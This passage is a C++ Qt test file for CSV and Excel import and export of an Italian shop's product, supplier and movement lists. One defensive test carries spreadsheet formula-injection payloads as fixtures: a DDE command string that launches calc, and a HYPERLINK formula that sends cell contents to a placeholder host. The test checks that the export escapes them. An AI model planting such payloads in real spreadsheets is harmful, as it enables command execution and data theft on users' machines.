#include <QBuffer>
#include <QProcess>
#include <QRegularExpression>
#include <QSqlQuery>
#include <QTemporaryDir>

#include "core/Csv.h"
#include "data/Connessione.h"
#include "data/Dialetto.h"
#include "data/Scambio.h"
#include "data/Schema.h"
#include "data/Verifica.h"
#include "support/DatiProva.h"
#include "support/Fixture.h"

using Scambio::Elenco;
// QTest keeps data columns in QVariant, so Elenco must be a declared metatype before addColumn and
// QFETCH can carry it.
Q_DECLARE_METATYPE(Elenco)

// Lists to and from a spreadsheet: the file's form, then export and import of each list.
class TestScambio : public QObject {
    Q_OBJECT

    std::unique_ptr<Connessione> c;

    qint64 conta(const QString& tabella) {
        // In the files, past the index on a text field (the plain shell's tools lack its
        // collation).
        return c
            ->valore(QStringLiteral("SELECT count(*) FROM \"%1\"%2")
                         .arg(tabella, c->suServer() ? QString() : u" NOT INDEXED"_qs))
            .toLongLong();
    }
    static QByteArray csv(const char* testo) { return QByteArray(testo); }
    static QStringList descritti(const Scambio::Esito& e) {
        QStringList righe;
        for (const Scambio::Cambio& x : e.cambi) righe << Scambio::descrivi(x);
        return righe;
    }
    // A part of a workbook, as the spreadsheet reads it.
    static QString parteDi(const QString& xlsx, const char* parte) {
        QProcess p;
        p.start(u"unzip"_qs, {u"-p"_qs, xlsx, QString::fromLatin1(parte)});
        p.waitForFinished();
        return QString::fromUtf8(p.readAllStandardOutput());
    }

    // A shop with what spreadsheets get wrong: accents, semicolons, quotes, line ends, blanks
    // at the ends, empty prices.
    void riempi() {
        using namespace DatiProva;
        // The supplier is written first because the product below stores its code. The semicolon,
        // quotes and line break in its fields each force the export to quote them.
        const qint64 f = Fornitore(QStringLiteral("Calzaturificio Città; \"Nord\""))
                             .testo(QStringLiteral("Citta"), QStringLiteral("Forlì"))
                             .testo(QStringLiteral("Note"), QStringLiteral("riga uno\nriga due"))
                             .scrivi(*c);
        Fornitore(QStringLiteral("Maglificio Àlba")).scrivi(*c);
        // Amounts are held in ten-thousandths of a euro: 12990 cents are 129,90, and a raw 523456
        // is 52,3456. In a fresh archive this product gets code 1, which the tests below write out
        // as a literal.
        const qint64 p1 =
            Prodotto(QStringLiteral("Décolleté in pelle; tacco 8"))
                .pezzi(2)
                .prezzo(Denaro::daCentesimi(12990))
                .prezzoAcquisto(Denaro::daGrezzo(523456))
                .fornitore(f)
                .testo(QStringLiteral("colore"), QStringLiteral("Écru"))
                .testo(QStringLiteral("numerodimarticolo"), QStringLiteral("38"))
                .testo(QStringLiteral("note"), QStringLiteral(" prima riga\n\"seconda\" "))
                .scrivi(*c);
        // This one gets code 2 and has no stock, which the refused sale in rigaErrata_data relies
        // on.
        Prodotto(QStringLiteral("Sciarpa")).pezzi(0).scrivi(*c);  // no prices at all
        // One movement stands for one piece, so the two loadings account for the 2 pieces of p1.
        // Change one without the other and stock no longer agrees with movements.
        Movimento(p1, QStringLiteral("Carico"))
            .importo(Denaro::daGrezzo(523456))
            .modello(QStringLiteral("Décolleté"))
            .scrivi(*c);
        // No amount here, so the export also meets a movement that was given none.
        Movimento(p1, QStringLiteral("Carico")).scrivi(*c);
        // Gives the lists a value that another archive lacks; without it the import of lists into
        // a new archive would have nothing to add.
        c->esegui(QStringLiteral("INSERT INTO MAR (Marchio) VALUES ('Passo Lèggero')"));
    }

private slots:
    void initTestCase() { qRegisterMetaType<Elenco>(); }
    // Runs before each data row, not once per class. Codes and IDs therefore restart from 1, and
    // the tests can name products 1, 2 and 3 directly.
    void init() {
        Fixture::azzera();
        Schema::CreaArchivi();
        c = std::make_unique<Connessione>(Archivio());
    }
    // The connection goes before the next init clears the folder under it. Resetting is harmless
    // where a test has already closed it.
    void cleanup() {
        c.reset();
        VERIFICA_DIALOGHI();
    }

    void csvLetto_data() {
        QTest::addColumn<QByteArray>("dati");
        QTest::addColumn<QStringList>("righe");  // "linea:campo|campo"
        QTest::newRow("bom e crlf") << csv("\xEF\xBB\xBF"
                                           "a;b\r\nc;d\r\n")
                                    << QStringList{u"1:a|b"_qs, u"2:c|d"_qs};
        QTest::newRow("virgolette")
            << csv("\"x;y\";\"di \"\"lui\"\"\"\n") << QStringList{u"1:x;y|di \"lui\""_qs};
        QTest::newRow("a capo nel campo")
            << csv("\"uno\r\ndue\";z\nw;k") << QStringList{u"1:uno\ndue|z"_qs, u"3:w|k"_qs};
        QTest::newRow("righe vuote")
            << csv("a\n\n;;\n  \nb\n") << QStringList{u"1:a"_qs, u"5:b"_qs};
        QTest::newRow("campi vuoti") << csv("a;;\n") << QStringList{u"1:a||"_qs};
        QTest::newRow("accenti") << csv("perch\xC3\xA9;\xE2\x82\xAC")
                                 << QStringList{u"1:perché|€"_qs};
        // Saved back by a spreadsheet told to separate with commas or tabs: the separator is
        // the header's.
        QTest::newRow("virgola") << csv("a,b\r\n\"1,5\",\"x;y\"\r\n")
                                 << QStringList{u"1:a|b"_qs, u"2:1,5|x;y"_qs};
        QTest::newRow("tabulazione")
            << csv("a\tb\n1,5\tx;y\n") << QStringList{u"1:a|b"_qs, u"2:1,5|x;y"_qs};
    }
    void csvLetto() {
        QFETCH(QByteArray, dati);
        QFETCH(QStringList, righe);
        QStringList lette;
        for (const Csv::Riga& r : Csv::leggi(dati))
            lette << QString::number(r.linea) + QLatin1Char(':') + r.campi.join(QLatin1Char('|'));
        QCOMPARE(lette, righe);
    }

    void csvRifiutato_data() {
        QTest::addColumn<QByteArray>("dati");
        QTest::addColumn<QString>("messaggio");
        QTest::newRow("virgolette aperte") << csv("a;b\nc;\"aperta\nfine") << u"Riga 2"_qs;
        QTest::newRow("non utf-8")
            << csv("a;b\ncitt\xE0;x") << u"Riga 2: il file non è un testo UTF-8"_qs;
        QTest::newRow("utf-16") << QByteArrayLiteral(
                                       "\xFF\xFE"
                                       "a\0;\0b\0")
                                << u"UTF-16"_qs;
        QTest::newRow("utf-16 senza bom") << QByteArrayLiteral("a\0;\0b\0\n\0") << u"UTF-16"_qs;
        QTest::newRow("xlsx") << QByteArrayLiteral("PK\x03\x04\x14\0\0\0")
                              << u"cartella di lavoro (.xlsx)"_qs;
    }
    void csvRifiutato() {
        QFETCH(QByteArray, dati);
        QFETCH(QString, messaggio);
        try {
            Csv::leggi(dati);
            QFAIL("letto");
        } catch (const Errore& e) {
            QVERIFY2(e.descrizione().contains(messaggio), qPrintable(e.descrizione()));
        }
    }

    // Expected values are in ten-thousandths, so 12,50 is 125000. As -1 marks a refusal, no row
    // may use -0,0001, whose raw value is also -1.
    void importi_data() {
        QTest::addColumn<QString>("testo");
        QTest::addColumn<qint64>("grezzo");  // -1: refused
        QTest::newRow("virgola") << u"12,50"_qs << qint64(125000);
        QTest::newRow("migliaia") << u"1.234,5"_qs << qint64(12345000);
        QTest::newRow("intero") << u"12"_qs << qint64(120000);
        // With no comma, the digits after the dot decide: three make it a thousands separator,
        // giving 12500 euro, while the two in the next row make it a decimal point, giving 12,50.
        QTest::newRow("migliaia senza decimali") << u"12.500"_qs << qint64(125000000);
        QTest::newRow("punto decimale") << u"12.50"_qs << qint64(125000);
        QTest::newRow("negativo") << u"-3,5"_qs << qint64(-35000);
        QTest::newRow("euro") << u"€ 9,90"_qs << qint64(99000);
        QTest::newRow("quattro decimali") << u"0,0001"_qs << qint64(1);
        // A fifth decimal is below the smallest unit, so the text is refused instead of being
        // rounded to 0.
        QTest::newRow("cinque decimali") << u"0,00001"_qs << qint64(-1);
        QTest::newRow("lettere") << u"12,5x"_qs << qint64(-1);
        QTest::newRow("due virgole") << u"1,2,3"_qs << qint64(-1);
    }
    void importi() {
        QFETCH(QString, testo);
        QFETCH(qint64, grezzo);
        const auto d = Csv::leggiImporto(testo);
        QCOMPARE(d ? d->grezzo() : qint64(-1), grezzo);
        // What the export writes must read back to the same raw value, down to 0,0001. Refused
        // texts have no amount and skip this.
        if (d) QCOMPARE(Csv::leggiImporto(Csv::importo(*d))->grezzo(), grezzo);
    }

    // Written and read back in blocks: texts with every character the file's form treats
    // apart, across several blocks of the reader, come back as they were.
    void scritturaELettura() {
        const QStringList pezzi{u"semplice"_qs,
                                u"con; punto e virgola"_qs,
                                u"con, virgola"_qs,
                                u"\"virgolette\" e \"\""_qs,
                                u"riga\nnuova\r\nfine"_qs,
                                u" spazi "_qs,
                                u"\u00A0non separabile"_qs,
                                u"=1+2"_qs,
                                u"'=già"_qs,
                                u"-3"_qs,
                                u"àèìòù€"_qs,
                                QString(),
                                u"\ttab"_qs,
                                u"a\rb"_qs};
        QList<QStringList> righe;
        for (int i = 0; i < 6000; ++i) {
            QStringList r;
            for (int k = 0; k < 4; ++k)
                r << pezzi.at((i * 7 + k * 3) % pezzi.size()) +
                         (k == 0 ? QString::number(i) : QString());
            righe << r;
        }
        QByteArray dati;
        QBuffer b(&dati);
        b.open(QIODevice::WriteOnly);
        Csv::Scrittore w(b);
        for (const QStringList& r : righe) {
            for (const QString& t : r) w.testo(t);
            w.fineRiga();
        }
        w.chiudi();
        QVERIFY(dati.size() > 4 * 65536);
        const QList<Csv::Riga> lette = Csv::leggi(dati);
        QCOMPARE(lette.size(), righe.size());
        for (int i = 0; i < righe.size(); ++i) {
            QStringList campi, attesi = righe.at(i);
            for (const QString& t : lette.at(i).campi) campi << Csv::leggiTesto(t);
            // Line ends inside a field come back as a spreadsheet writes them.
            for (QString& t : attesi) t.replace(u"\r\n"_qs, u"\n"_qs).replace(u'\r', u'\n');
            QCOMPARE(campi, attesi);
        }
    }

    // Exported, the list opens with its accents and decimal commas, and imported back it
    // leaves every record as it was.
    void ritornoSullaStessaCartella_data() {
        QTest::addColumn<Elenco>("elenco");
        QTest::newRow("prodotti") << Elenco::Prodotti;
        QTest::newRow("fornitori") << Elenco::Fornitori;
        QTest::newRow("elenchi") << Elenco::Elenchi;
        QTest::newRow("movimenti") << Elenco::Movimenti;
    }
    void ritornoSullaStessaCartella() {
        QFETCH(Elenco, elenco);
        riempi();
        const QByteArray dati = Scambio::esporta(*c, elenco);
        QVERIFY(dati.startsWith("\xEF\xBB\xBF"));
        if (elenco == Elenco::Prodotti) {
            QVERIFY(dati.contains("\"Décolleté in pelle; tacco 8\""));
            QVERIFY(dati.contains(";\"129,90\";\"52,3456\";"));
        }
        if (elenco == Elenco::Movimenti) QVERIFY(dati.contains("01/12/2026;Carico;\"52,3456\";"));
        const Scambio::Esito e = Scambio::importa(*c, elenco, dati);
        QCOMPARE(e.nuovi, 0);
        QCOMPARE(e.cambiati, 0);
        QVERIFY(e.invariati > 0);
        QCOMPARE(Scambio::esporta(*c, elenco), dati);
    }

    // Into an archive that does not have them, the records come back the same; a product's
    // pieces bring their loadings, so the new archive's stock agrees with its movements.
    void ritornoSuUnArchivioNuovo_data() {
        QTest::addColumn<Elenco>("elenco");
        QTest::newRow("prodotti") << Elenco::Prodotti;
        QTest::newRow("fornitori") << Elenco::Fornitori;
        QTest::newRow("elenchi") << Elenco::Elenchi;
    }
    void ritornoSuUnArchivioNuovo() {
        QFETCH(Elenco, elenco);
        QTemporaryDir origine;
        const QString file = origine.filePath(Archivio());
        Schema::CreaFile(Archivio(), file, true);
        QByteArray dati;
        // riempi and esporta work through c, so c points at the source archive for a while and
        // then returns to the empty one made by init. That also closes the source file before its
        // temporary folder is removed.
        c = std::make_unique<Connessione>(file);
        riempi();
        dati = Scambio::esporta(*c, elenco);
        c = std::make_unique<Connessione>(Archivio());
        // esamina counts what an import would do without writing: the movements table is still
        // empty afterwards, and importa must then report the same number of new records.
        const Scambio::Esito e = Scambio::esamina(*c, elenco, dati);
        QCOMPARE(conta(QStringLiteral("Operazioni")), 0);
        QVERIFY(e.nuovi > 0);
        QCOMPARE(Scambio::importa(*c, elenco, dati).nuovi, e.nuovi);
        QCOMPARE(Scambio::esporta(*c, elenco), dati);
        if (elenco == Elenco::Prodotti) {
            // Two pieces of the first product and none of the second make two loadings.
            QCOMPARE(e.movimenti, 2);
            QSqlQuery q = c->esegui(
                QStringLiteral("SELECT Data, Tipo, Importo, Codice FROM Operazioni ORDER BY ID"));
            for (int i = 0; i < 2; ++i) {
                QVERIFY(q.next());
                // Not the 01/12/2026 of the movements in riempi: these loadings are made by the
                // import. Both carry the purchase price, although the second original had no
                // amount.
                QCOMPARE(q.value(0).toString(), u"2026-12-15"_qs);
                QCOMPARE(q.value(1).toString(), u"Carico"_qs);
                QCOMPARE(q.value(2).toLongLong(), 523456);
                QCOMPARE(q.value(3).toLongLong(), 1);
            }
            QVERIFY(!q.next());
            // verificaCartella takes no connection, so this one is closed before the archive is
            // checked.
            c.reset();
            const Verifica::Rapporto r = Verifica::verificaCartella();
            QVERIFY2(r.inOrdine(), qPrintable(r.differenze.join(QLatin1Char('\n'))));
        }
    }

    // What a changed or added row does: stored values change, stock follows new movements.
    void cambiamenti() {
        riempi();
        QByteArray dati = Scambio::esporta(*c, Elenco::Prodotti);
        dati.replace(";\"129,90\";", ";\"99,00\";");
        dati += "\"\";Stivale;;;;;;;;3;80;40;;;\r\n";
        const Scambio::Esito e = Scambio::importa(*c, Elenco::Prodotti, dati);
        QCOMPARE(e.nuovi, 1);
        QCOMPARE(e.cambiati, 1);
        QCOMPARE(e.invariati, 1);
        QCOMPARE(e.movimenti, 3);
        QCOMPARE(c->valore(u"SELECT prezzo FROM Prodotti WHERE codice = 1"_qs).toLongLong(),
                 990000);

        // A sale from another till: the stock follows it.
        const QByteArray vendita =
            csv("Data;Tipo;Importo;Codice;Modello\n"
                "14/12/2026;scarico;79,90;3;Stivale\n");
        const Scambio::Esito v = Scambio::importa(*c, Elenco::Movimenti, vendita);
        QCOMPARE(v.nuovi, 1);
        QCOMPARE(c->valore(u"SELECT pezzi FROM Prodotti WHERE codice = 3"_qs).toLongLong(), 2);
        QCOMPARE(c->valore(u"SELECT Tipo FROM Operazioni ORDER BY ID DESC"_qs).toString(),
                 u"Scarico"_qs);
        // Each piece keeps its cost: the new product's loadings and a sale without a cost of
        // its own take the product's purchase price, a cost in the file is kept, and the cost
        // of a recorded movement can be mended from a file.
        const auto costi = [&] {
            QStringList l;
            QSqlQuery q = c->esegui(
                u"SELECT Tipo, coalesce(CAST(Costo AS TEXT), 'ignoto') FROM Operazioni WHERE Codice = 3 ORDER BY ID"_qs);
            while (q.next()) l << q.value(0).toString() + u' ' + q.value(1).toString();
            return l;
        };
        QCOMPARE(costi(), (QStringList{u"Carico 400000"_qs, u"Carico 400000"_qs,
                                       u"Carico 400000"_qs, u"Scarico 400000"_qs}));
        const Scambio::Esito conCosto = Scambio::importa(
            *c, Elenco::Movimenti,
            csv("Data;Tipo;Importo;Codice;Modello;Costo\n14/12/2026;Scarico;79,90;3;Stivale;35\n"));
        QCOMPARE(conCosto.nuovi, 1);
        const qint64 ultimo = c->valore(u"SELECT max(ID) FROM Operazioni"_qs).toLongLong();
        QCOMPARE(c->valore(u"SELECT Costo FROM Operazioni WHERE ID = ?"_qs, {ultimo}).toLongLong(),
                 350000);
        const Scambio::Esito corretto = Scambio::importa(
            *c, Elenco::Movimenti,
            QStringLiteral("ID;Data;Tipo;Codice;Costo\n%1;14/12/2026;Scarico;3;36,50\n")
                .arg(ultimo)
                .toUtf8());
        QCOMPARE(corretto.cambiati, 1);
        QCOMPARE(
            descritti(corretto),
            QStringList{QStringLiteral("movimento %1, Costo: «35,00» -> «36,50»").arg(ultimo)});
        QCOMPARE(c->valore(u"SELECT pezzi FROM Prodotti WHERE codice = 3"_qs).toLongLong(), 1);
        c.reset();
        QVERIFY(Verifica::verificaCartella().inOrdine());
    }

    // What a spreadsheet does to digits: a postal code or VAT number that comes back without
    // its leading zeros has them put back and is listed; any other text that does is refused;
    // a real change is listed field by field.
    void zeriIniziali() {
        using namespace DatiProva;
        Fornitore(u"Rossi"_qs)
            .testo(u"CAP"_qs, u"00184"_qs)
            .testo(u"IVAFiscale"_qs, u"01234567890"_qs)
            .testo(u"Telefono"_qs, u"0612345678"_qs)
            .scrivi(*c);
        Prodotto(u"Borsa"_qs)
            .prezzo(Denaro::daCentesimi(12990))
            .testo(u"codiceprodfornitore"_qs, u"00123"_qs)
            .scrivi(*c);
        QByteArray fornitori(
            "CodiceIncaricato;Cognome;CAP;IVAFiscale;Telefono\n"
            "1;Rossi;184;1234567890;0612345678\n"
            ";Bianchi;10;;\n");
        QBuffer f(&fornitori);
        f.open(QIODevice::ReadOnly);
        int visti = 0;
        const Scambio::Esito e =
            Scambio::importa(*c, Elenco::Fornitori, f, [&](const Scambio::Cambio&) { ++visti; });
        QCOMPARE(e.nuovi, 1);
        QCOMPARE(e.cambiati, 0);
        QCOMPARE(e.invariati, 1);
        QCOMPARE(
            descritti(e),
            (QStringList{u"fornitore 1, CAP: «184» -> «00184» (zeri iniziali ripristinati)"_qs,
                         u"fornitore 1, IVAFiscale: «1234567890» -> «01234567890» (zeri iniziali "
                         "ripristinati)"_qs,
                         u"riga 3 (nuovo), CAP: «10» -> «00010» (zeri iniziali ripristinati)"_qs}));
        QCOMPARE(e.cambiTotali, 3);
        QCOMPARE(visti, 3);
        QSqlQuery r = c->esegui(u"SELECT CAP, IVAFiscale FROM Incaricati ORDER BY 1 DESC"_qs);
        QVERIFY(r.next());
        QCOMPARE(r.value(0).toString() + r.value(1).toString(), u"0018401234567890"_qs);
        QVERIFY(r.next());
        QCOMPARE(r.value(0).toString(), u"00010"_qs);

        for (const auto& [elenco, dati, messaggio] :
             {std::tuple{Elenco::Fornitori, "CodiceIncaricato;Telefono\n1;612345678\n",
                         u"Riga 2, campo Telefono: «612345678» è «0612345678» dell'archivio "
                         "senza gli zeri iniziali"_qs},
              std::tuple{Elenco::Prodotti, "codice;codiceprodfornitore\n1;123\n",
                         u"Riga 2, campo codiceprodfornitore: «123» è «00123»"_qs}}) {
            try {
                Scambio::esamina(*c, elenco, QByteArray(dati));
                QFAIL("accettato");
            } catch (const Errore& err) {
                QVERIFY2(err.descrizione().startsWith(messaggio), qPrintable(err.descrizione()));
            }
        }

        const Scambio::Esito p = Scambio::esamina(
            *c, Elenco::Prodotti, csv("codice;prezzo;codiceprodfornitore\n1;99,9;00123\n"));
        QCOMPARE(p.cambiati, 1);
        QCOMPARE(descritti(p), QStringList{u"prodotto 00001, prezzo: «129,90» -> «99,90»"_qs});
    }

    // A text a spreadsheet would run is written behind an apostrophe and read back as it was;
    // a negative amount stays a number.
    void formule() {
        using namespace DatiProva;
        for (const QString& t : {u"=HYPERLINK(\"http://x.example/?\"&A1;\"clic\")"_qs,
                                 u"=cmd|' /C calc'!A0"_qs, u"+39 06 1234567"_qs, u"-sconto"_qs,
                                 u"@SOMMA(A1)"_qs, u"'=già protetto"_qs, u"l'apostrofo"_qs})
            Prodotto(t).pezzi(1).scrivi(*c);
        Fornitore(u"=1+2"_qs).testo(u"Telefono"_qs, u"+39 333 1234567"_qs).scrivi(*c);
        Movimento(1, u"Scarico"_qs)
            .importo(Denaro::daCentesimi(-350))
            .modello(u"-reso"_qs)
            .scrivi(*c);
        c->esegui(u"INSERT INTO MAR (Marchio) VALUES ('@marchio')"_qs);
        const struct {
            Elenco elenco;
            QList<QByteArray> scritti;
        } casi[] = {
            {Elenco::Prodotti,
             {"\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1;\"\"clic\"\")\"",
              ";'=cmd|' /C calc'!A0;", ";'+39 06 1234567;", ";'-sconto;", ";'@SOMMA(A1);",
              ";''=già protetto;", ";l'apostrofo;"}},
            {Elenco::Fornitori, {";'=1+2;", ";'+39 333 1234567;"}},
            {Elenco::Movimenti, {";Scarico;\"-3,50\";1;'-reso;\r\n"}},
            {Elenco::Elenchi, {"Marchi;'@marchio\r\n"}},
        };
        for (const auto& caso : casi) {
            const QByteArray dati = Scambio::esporta(*c, caso.elenco);
            for (const QByteArray& atteso : caso.scritti)
                QVERIFY2(dati.contains(atteso), atteso.constData());
            // No cell a spreadsheet would take for a formula: a minus only before an amount.
            for (const Csv::Riga& r : Csv::leggi(dati))
                for (const QString& campo : r.campi)
                    QVERIFY2(
                        campo.isEmpty() || !(u"=+@\t\r"_qs.contains(campo.front()) ||
                                             (campo.front() == u'-' && !Csv::leggiImporto(campo))),
                        qPrintable(campo));
            const Scambio::Esito e = Scambio::importa(*c, caso.elenco, dati);
            QCOMPARE(e.nuovi + e.cambiati, 0);
            QCOMPARE(Scambio::esporta(*c, caso.elenco), dati);
        }
        QCOMPARE(c->valore(u"SELECT count(*) FROM Prodotti WHERE prodotto IN (?, ?, ?)"_qs,
                           {u"=cmd|' /C calc'!A0"_qs, u"'=già protetto"_qs, u"-sconto"_qs})
                     .toInt(),
                 3);
    }

    // The workbook: text cells for codes and figures with their zeros (and for a text that
    // begins like a formula), numbers for amounts, dates as dates; written whole or not at
    // all.
    void cartellaDiLavoro() {
        riempi();
        DatiProva::Fornitore(u"=1+2"_qs).testo(u"CAP"_qs, u"00184"_qs).scrivi(*c);
        QTemporaryDir dir;
        const QString prodotti = dir.filePath(u"prodotti.xlsx"_qs);
        QCOMPARE(Scambio::esportaFile(*c, Elenco::Prodotti, prodotti), 2);
        QString foglio = parteDi(prodotti, "xl/worksheets/sheet1.xml");
        for (const char* cella :
             {R"(<c r="A2" s="\d+"><v>1</v></c>)",
              R"(<c r="B2" t="inlineStr"><is><t>Décolleté in pelle; tacco 8</t></is></c>)",
              R"(<c r="G2" t="inlineStr"><is><t>38</t></is></c>)", R"(<c r="J2"><v>2</v></c>)",
              R"(<c r="K2" s="\d+"><v>129.9</v></c>)", R"(<c r="L2" s="\d+"><v>52.3456</v></c>)",
              R"(<c r="A3" s="\d+"><v>2</v></c>)"})
            QVERIFY2(foglio.contains(QRegularExpression(QString::fromUtf8(cella))), cella);
        QVERIFY(parteDi(prodotti, "xl/workbook.xml").contains(u"<sheet name=\"Prodotti\""_qs));
        const QString stili = parteDi(prodotti, "xl/styles.xml");
        for (const char* f : {"00000", "#,##0.00##"})
            QVERIFY2(stili.contains(u"formatCode=\""_qs + QString::fromLatin1(f)), f);
        // Made with the rights any new file of the user gets, not a temporary file's.
        QFile nuovo(dir.filePath(u"nuovo"_qs));
        QVERIFY(nuovo.open(QIODevice::WriteOnly));
        QCOMPARE(QFileInfo(prodotti).permissions(), nuovo.permissions());
        nuovo.close();

        const QString fornitori = dir.filePath(u"fornitori.xlsx"_qs);
        Scambio::esportaFile(*c, Elenco::Fornitori, fornitori);
        foglio = parteDi(fornitori, "xl/worksheets/sheet1.xml");
        QVERIFY(foglio.contains(u"<t>00184</t>"_qs));
        QVERIFY(foglio.contains(u"<t>=1+2</t>"_qs));
        QVERIFY(!foglio.contains(u"<f>"_qs));

        const QString movimenti = dir.filePath(u"movimenti.xlsx"_qs);
        Scambio::esportaFile(*c, Elenco::Movimenti, movimenti);
        QVERIFY(parteDi(movimenti, "xl/worksheets/sheet1.xml")
                    .contains(QRegularExpression(u"<c r=\"B2\" s=\"\\d+\"><v>%1</v></c>"_qs.arg(
                        QDate(1899, 12, 30).daysTo(QDate(2026, 12, 1))))));
        QVERIFY(parteDi(movimenti, "xl/styles.xml").contains(u"formatCode=\"dd/mm/yyyy\""_qs));

        // A note longer than a cell holds: refused, the old file left as it was, nothing
        // left behind.
        c->esegui(u"UPDATE Prodotti SET note = ? WHERE codice = 2"_qs, {QString(40000, u'x')});
        QFile vecchio(prodotti);
        QVERIFY(vecchio.open(QIODevice::ReadOnly));
        const QByteArray prima = vecchio.readAll();
        vecchio.close();
        try {
            Scambio::esportaFile(*c, Elenco::Prodotti, prodotti);
            QFAIL("esportato");
        } catch (const Errore& e) {
            QVERIFY2(e.descrizione().contains(u"32.767"_qs), qPrintable(e.descrizione()));
        }
        QVERIFY(vecchio.open(QIODevice::ReadOnly));
        QCOMPARE(vecchio.readAll(), prima);
        QCOMPARE(QDir(dir.path()).entryList(QDir::Files | QDir::Hidden).size(), 4);
    }

    // Labels carry five digits: a file may give a new product a longer code only where the
    // counter gives that code next anyway (a shop past 99,999 products moved to a new archive).
    void codiciOltreCinqueCifre() {
        riempi();
        DatiProva::fissaContatore(*c, u"Prodotti"_qs, 99999);
        QCOMPARE(Scambio::importa(*c, Elenco::Prodotti, csv("codice;prodotto\n100000;X\n")).nuovi,
                 1);
        try {
            Scambio::importa(*c, Elenco::Prodotti, csv("codice;prodotto\n100002;Y\n"));
            QFAIL("accettato");
        } catch (const Errore& e) {
            QVERIFY2(e.descrizione().startsWith(u"Riga 2, campo codice: il codice 100002"_qs),
                     qPrintable(e.descrizione()));
        }
        QCOMPARE(Dialetto::ultimoContatore(*c, *Schema::tabella(u"Prodotti"_qs)), 100000);
    }

    // Any bad row refuses the whole file, naming the row and the field; nothing is written,
    // not even the good rows before it.
    void rigaErrata_data() {
        QTest::addColumn<Elenco>("elenco");
        QTest::addColumn<QByteArray>("dati");
        QTest::addColumn<QString>("messaggio");
        const QByteArray p("codice;prodotto;pezzi;prezzo\n;Buono;1;10,00\n");
        QTest::newRow("importo") << Elenco::Prodotti << p + ";Cattivo;1;12,5x\n"
                                 << u"Riga 3, campo prezzo: «12,5x»"_qs;
        QTest::newRow("pezzi negativi") << Elenco::Prodotti << p + ";X;-1;1\n"
                                        << u"Riga 3, campo pezzi"_qs;
        QTest::newRow("giacenza cambiata") << Elenco::Prodotti << p + "1;X;7;1\n"
                                           << u"Riga 3, campo pezzi: la giacenza"_qs;
        QTest::newRow("codice ripetuto")
            << Elenco::Prodotti << p + "9;X;0;1\n9;Y;0;1\n"
            << u"Riga 4, campo codice: il codice 9 compare già alla riga 3"_qs;
        QTest::newRow("troppo lungo")
            << Elenco::Prodotti << p + ";" + QByteArray(101, 'x') + ";0;1\n"
            << u"Riga 3, campo prodotto"_qs;
        QTest::newRow("troppi campi") << Elenco::Prodotti << p + ";X;0;1;in più\n" << u"Riga 3"_qs;
        QTest::newRow("riga corta")
            << Elenco::Prodotti << p + "1;Décolleté\n"
            << u"Riga 3, campo prezzo: la riga ha 2 campi, l'intestazione 4 colonne"_qs;
        QTest::newRow("importo diviso in due colonne")
            << Elenco::Prodotti << csv("codice;prodotto;pezzi;prezzo;\n;Buono;1;10;00\n")
            << u"Riga 2: la colonna 5 non ha nome nell'intestazione ma contiene «00»"_qs;
        QTest::newRow("codice oltre cinque cifre")
            << Elenco::Prodotti << p + "100000;X;0;1\n"
            << u"Riga 3, campo codice: il codice 100000 ha più di cinque cifre e porterebbe per "
               "sempre oltre 99999"_qs;
        QTest::newRow("codice dato a una riga senza codice")
            << Elenco::Prodotti << p + "3;Y;0;1\n"
            << u"Riga 3, campo codice: il codice 3 è quello che l'archivio dà"_qs;
        QTest::newRow("troppi pezzi") << Elenco::Prodotti << p + ";X;10000;1\n"
                                      << u"Riga 3, campo pezzi: 10000 pezzi sono troppi"_qs;
        QTest::newRow("carattere nullo")
            << Elenco::Prodotti << p + QByteArrayLiteral(";X\0Y;0;1\n")
            << u"Riga 3, campo prodotto: il campo contiene un carattere nullo"_qs;
        QTest::newRow("carattere nullo in un elenco")
            << Elenco::Elenchi << QByteArrayLiteral("Elenco;Valore\nMarchi;A\0B\n")
            << u"Riga 2, campo Valore: il campo contiene un carattere nullo"_qs;
        QTest::newRow("colonna ignota")
            << Elenco::Prodotti << csv("codice;prezo\n;1\n") << u"Riga 1: la colonna «prezo»"_qs;
        QTest::newRow("senza data") << Elenco::Movimenti << csv("Tipo;Codice\nCarico;1\n")
                                    << u"Riga 1: manca la colonna «Data»"_qs;
        QTest::newRow("file vuoto") << Elenco::Fornitori << QByteArray() << u"vuoto"_qs;
        const QByteArray m("ID;Data;Tipo;Importo;Codice;Modello\n;01/12/2026;Carico;0;1;x\n");
        QTest::newRow("data") << Elenco::Movimenti << m + ";31/02/2026;Carico;0;1;x\n"
                              << u"Riga 3, campo Data"_qs;
        QTest::newRow("tipo") << Elenco::Movimenti << m + ";01/12/2026;Reso;0;1;x\n"
                              << u"Riga 3, campo Tipo"_qs;
        QTest::newRow("prodotto assente") << Elenco::Movimenti << m + ";01/12/2026;Carico;0;77;x\n"
                                          << u"Riga 3, campo Codice: il prodotto 00077"_qs;
        QTest::newRow("scarico senza pezzi")
            << Elenco::Movimenti << m + ";01/12/2026;Scarico;5;2;x\n"
            << u"Riga 3, campo Tipo"_qs;
        QTest::newRow("tipo di un movimento registrato")
            << Elenco::Movimenti << m + "1;01/12/2026;Scarico;0;1;x\n"
            << u"Riga 3, campo Tipo"_qs;
        QTest::newRow("elenco ignoto")
            << Elenco::Elenchi << csv("Elenco;Valore\nMarchi;Nuovo\nScarpe;X\n")
            << u"Riga 3, campo Elenco"_qs;
        QTest::newRow("valore vuoto")
            << Elenco::Elenchi << csv("Elenco;Valore\nMarchi;Nuovo\nColori;\n")
            << u"Riga 3, campo Valore"_qs;
    }
    void rigaErrata() {
        QFETCH(Elenco, elenco);
        QFETCH(QByteArray, dati);
        QFETCH(QString, messaggio);
        riempi();
        const QStringList tabelle{u"Prodotti"_qs, u"Operazioni"_qs, u"Incaricati"_qs, u"MAR"_qs};
        const auto contatori = [&] {
            QList<qint64> n;
            for (const QString& t : tabelle)
                n << Dialetto::ultimoContatore(*c, *Schema::tabella(t));
            return n;
        };
        QList<qint64> prima;
        for (const QString& t : tabelle) prima << conta(t);
        const QList<qint64> contatoriPrima = contatori();
        for (bool scrive : {false, true}) {
            try {
                scrive ? Scambio::importa(*c, elenco, dati) : Scambio::esamina(*c, elenco, dati);
                QFAIL("file accettato");
            } catch (const Errore& e) {
                QVERIFY2(e.descrizione().contains(messaggio), qPrintable(e.descrizione()));
            }
        }
        QList<qint64> dopo;
        for (const QString& t : tabelle) dopo << conta(t);
        QCOMPARE(dopo, prima);
        if (!c->suServer()) {
            QCOMPARE(contatori(), contatoriPrima);
            return;
        }
        // A server's counter is not undone with the records: it may have moved on, never back.
        const QList<qint64> contatoriDopo = contatori();
        for (int i = 0; i < tabelle.size(); ++i)
